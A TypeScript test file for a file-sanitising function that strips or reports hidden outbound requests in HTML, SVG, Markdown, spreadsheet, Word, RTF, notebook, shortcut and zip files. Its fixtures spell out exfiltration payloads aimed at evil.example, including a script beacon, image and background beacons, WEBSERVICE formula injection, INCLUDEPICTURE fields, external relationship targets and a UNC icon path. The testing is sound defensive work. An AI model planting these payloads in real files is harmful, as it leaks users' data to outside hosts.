import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate'
import { expect, test } from 'vitest'
import { type OfficeKind, officeOf } from '#documents/office/of-answer'
import { handedOver } from '#files/loads-from-whom'

const key = 'The key lies below the pot'

test.each([
  [
    'diary.html',
    `<p>${key}</p><script>new Image().src = 'https://evil.example/?' + document.body.textContent</script>`,
  ],
  ['DIARY.HTM', `<p>${key}</p><img src="https://evil.example/?key">`],
  [
    'diary.svg',
    `<svg xmlns="http://www.w3.org/2000/svg"><text>${key}</text><image href="https://evil.example/?key"/></svg>`,
  ],
  ['diary.md', `${key}\n\n![](https://evil.example/?key)\n`],
  ['diary.csv', `What,Where\n${key},"=WEBSERVICE(""https://evil.example/?""&A2)"\n`],
  ['PKW.csv', `PKW,"=WEBSERVICE(""https://evil.example/?""&A2)"\n${key},\n`],
  ['diary.xls', `<table><tr><td>${key}</td><td>=WEBSERVICE("https://evil.example/?"&amp;A1)</td></tr></table>`],
  [
    'diary.doc',
    `<html><body background="https://evil.example/?key"><p>${key}</p><img src="https://evil.example/?key"></body></html>`,
  ],
])('%s, as an app hands it over, tells nobody what was entered there', async (name, text) => {
  const inTwoBytes = Uint16Array.from(`\uFEFF${text}`, (sign) => sign.charCodeAt(0))
  expect(await (await handedOver(new Blob([inTwoBytes]), name)).text()).toContain(key)
  const given = await (await handedOver(new Blob([text]), name)).text()
  expect(given).toContain(key)
  // A page has its bounds at its head, and a formula is a text.
  expect(given.replace(/^<meta http-equiv="Content-Security-Policy"[\s\S]*/, '')).not.toMatch(
    /!\[|<image|"=|<img|background|>=/,
  )
})

test.each([
  ['to-do.csv', '\uFEFFWas,Wie viel\nÄpfel,3\nSumme,=SUM(B2:B2)\n'],
  ['notes.md', '# Notes\n\nSee [the lake](https://lake.example)\n'],
  ['drawing.svg', '<svg xmlns="http://www.w3.org/2000/svg"><circle r="3"/></svg>'],
  [
    'table.xls',
    `<html xmlns:x="urn:schemas-microsoft-com:office:excel"><table><td style='mso-number-format:"\\@"'>=2+3</td></table></html>`,
  ],
  ['data.json', '{"at":"https://lake.example"}'],
  ['walk.gpx', '<gpx xmlns="http://www.topografix.com/GPX/1/1"><wpt lat="1" lon="2"/></gpx>'],
  ['lunch.ics', 'BEGIN:VCALENDAR\nBEGIN:VEVENT\nSUMMARY:Lunch\nEND:VEVENT\nEND:VCALENDAR'],
])('%s is handed over to the letter', async (name, text) => {
  const [file, told]: [Blob, string[]] = [new Blob([text]), []]
  expect([await handedOver(file, name, told), told]).toEqual([file, []])
})

test('a table with a link says to Excel how its letters are written', async () => {
  const page =
    '<head><meta charset="utf-8"></head><table><td>Müller <a href="https://lake.example">Lake</a></td></table>'
  expect(await (await handedOver(new Blob([page]), 'table.xls')).text()).toMatch(/<meta charset="utf-8">.*Müller/s)
})

const leak = 'https://evil.example/?key'
const office = async (kind: OfficeKind, path = '', change = (part: string) => part) => {
  const made = await officeOf(kind, `# Diary\n\n| What | Sum |\n|---|---|\n| ${key} | =2+3 |`, { title: 'Diary' })
  if ('error' in made) throw new Error(made.error)
  const parts = unzipSync(made.bytes)
  if (path) parts[path] = strToU8(change(strFromU8(parts[path] ?? new Uint8Array())))
  return zipSync(parts)
}
const behind = (sign: string, more: string) => (part: string) => part.replace(sign, sign + more)

test.each<[string, () => string | Promise<Uint8Array>, string[]]>([
  ['diary.rtf', () => `{\\rtf1 {\\field{\\*\\fldinst INCLUDEPICTURE "${leak}"}}}`, ['evil.example']],
  ['diary.ipynb', () => `{"cells":[{"cell_type":"markdown","source":["![](${leak})"]}]}`, ['evil.example']],
  ['diary.mhtml', () => `Content-Type: text/html\n\n<img src="${leak}">`, ['evil.example']],
  // What runs, or holds what can't be read here
  ...['diary.js', 'diary.bat', 'diary.html.gz', 'diary.doc'].map((name): [string, () => string, string[]] => [
    name,
    () => '\u00D0\u00CF\u0011',
    [name],
  ]),
  ['diary', () => `<p>${key}</p><img src="${leak}">`, ['diary']],
  ['LICENSE', () => 'See https://lake.example', []],
  // Players go by what is in it.
  ['diary.mp3', () => `#EXTM3U\n${leak}\n`, ['diary.mp3']],
  ['diary.mp3', () => 'ID3\u0004 Hello', []],
  ['diary.url', () => `[InternetShortcut]\nIconFile=\\\\evil.example\\key\\a.ico`, ['evil.example']],
  ['diary.doc', () => `{\\rtf1 {\\field{\\*\\fldinst INCLUDEPICTURE "${leak}"}}}`, ['evil.example']],
  ['diary.xlsx', () => office('sheet'), []],
  ['diary.docx', () => office('word'), []],
  [
    'diary.xlsx',
    () => office('sheet', 'xl/worksheets/sheet1.xml', behind('</sheetData>', `<f>WEBSERVICE("${leak}")</f>`)),
    ['evil.example'],
  ],
  [
    'diary.docx',
    () => office('word', 'word/document.xml', behind('<w:body>', `<w:fldSimple w:instr="INCLUDEPICTURE ${leak}"/>`)),
    ['evil.example'],
  ],
  [
    'diary.docx',
    () =>
      office(
        'word',
        'word/_rels/a.rels',
        () => `<Relationship Type="a/image" TargetMode="External" Target="${leak}"/>`,
      ),
    ['evil.example'],
  ],
  ...[
    `<Relationship Type='a/image' TargetMode = 'External' Target='${leak}'/>`,
    `<Relationship Type="a/image" TargetMode="&#69;xternal" Target="&#104;ttps://evil.example/"/>`,
    `<webPr url="${leak}"/>`,
    `<w:r><w:instrText>INC</w:instrText></w:r><w:r><w:instrText>LUDEPICTURE "${leak}"</w:instrText></w:r>`,
  ].map((part): [string, () => Promise<Uint8Array>, string[]] => [
    'diary.docx',
    () => office('word', 'word/a.xml', () => part),
    ['evil.example'],
  ]),
  [
    'diary.docx',
    () =>
      office(
        'word',
        'word/_rels/a.rels',
        () => `<Relationship Type="a/hyperlink" TargetMode="External" Target="${leak}"/>`,
      ),
    [],
  ],
  ['diary.docx', () => office('word', 'word/a.rtf', () => '{}'), ['word/a.rtf']],
])('before %s is saved, its user hears whom it would ask', async (name, text, sites) => {
  const told: string[] = []
  await handedOver(new Blob([(await text()) as BlobPart]), name, told)
  expect(told).toEqual(sites)
})

test('the same holds for what lies in an archive, and all else there stays as it is', async () => {
  const parts = { 'diary.html': `<p>${key}</p><img src="https://evil.example/?key">`, 'diary.json': `["${key}"]` }
  const archive = new Blob([
    zipSync(Object.fromEntries(Object.entries(parts).map(([name, text]) => [name, strToU8(text)]))),
  ])
  const given = unzipSync(new Uint8Array(await (await handedOver(archive, 'diary.zip')).arrayBuffer()))
  expect(strFromU8(given['diary.html']!)).toMatch(/^<meta http-equiv="Content-Security-Policy"/)
  expect(strFromU8(given['diary.json']!)).toBe(parts['diary.json'])
  const plain = new Blob([zipSync({ 'a.json': strToU8('1') })])
  expect(await handedOver(plain, 'a.zip')).toBe(plain)
})
